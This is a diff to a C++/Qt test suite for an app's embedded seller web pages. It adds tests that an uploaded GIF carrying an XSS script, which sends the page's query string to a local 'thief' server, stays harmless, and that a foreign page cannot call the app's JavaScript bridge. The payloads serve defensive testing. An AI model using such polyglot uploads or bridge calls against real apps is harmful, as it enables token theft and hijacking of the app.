@@ -14,6 +14,7 @@
 #include "platform/ui/web/WebHost.h"
 #include "standin/StandIn.h"
 #include "standin/books/Books.h"
+#include "standin/http/FileAnswers.h"
 #include "standin/users/People.h"
 #include "tests/app/support/WebHands.h"
 
@@ -160,6 +161,53 @@ TEST_F(WebPages, ThePageAsksForItsShareButtonAndTheTokenStaysWithTheSeller) {
     EXPECT_TRUE(fetches().last().headers["host"].startsWith("localhost"));
     EXPECT_FALSE(fetches().last().query.contains("token"));
     EXPECT_EQ(fetches().last().parameter("deviceType"), "iphone");
+}
+
+// Anybody can put one beside the seller's pages, and anybody can send its address.
+TEST_F(WebPages, AnUploadedPictureIsNoPage) {
+    signInAs(standin::People::lin);
+    const QByteArray dot("GIF89a\1\0\1\0\0\0\0,\0\0\0\0\1\0\1\0\0\2\2D\1\0;", 29);
+    QStringList stolen;
+    HTTPServer thief([&](const ServerRequest& request) {
+        stolen << request.query;
+        return ServerAnswer();
+    });
+    thief.start();
+    const QString script =
+        QString("<script>new Image().src = 'http://127.0.0.1:%1/' + location.search</script>")
+            .arg(thief.port());
+    const QJsonObject stored =
+        seller.ask("uploadImageToCdn", {{"a", dot + script.toUtf8()}}, standin::People::zhou).data;
+    show(seller.address(QUrl(stored["content"][0]["path"].toString()).path()));
+    settle();
+    see("页面不见了");
+    EXPECT_EQ(stolen, QStringList());
+}
+
+TEST_F(WebPages, OnlyTheSellersPagesCallTheApplication) {
+    launch();
+    HTTPServer foreign([](const ServerRequest&) {
+        return standin::answerWithHtml(
+            "<p>别处<script>for (const name of ['onShowToast', 'toOpenLoginIndex'])"
+            "JavaScriptBridge.callHandler(name, {message: '骗'})</script>");
+    });
+    foreign.start();
+    const QString address = QString("http://127.0.0.1:%1/").arg(foreign.port());
+    const auto expectNothing = [depth = depth() + 1] {
+        inPage::see("别处");
+        inPage::call("onShowToast", {{"message", "骗"}});
+        EXPECT_EQ(hud(), "");
+        EXPECT_EQ(WebPages::depth(), depth);
+    };
+    show(address);
+    expectNothing();
+    goBack();
+    show(featured);
+    inPage::call("onShowToast", {{"message", "你好"}});
+    EXPECT_EQ(hud(), "你好");
+    pass(5);
+    inPage::run("location = '" + address + "'"); // as a link would
+    expectNothing();
 }
 
 TEST_F(WebPages, ANewLoginRefreshesWithTheNewToken) {
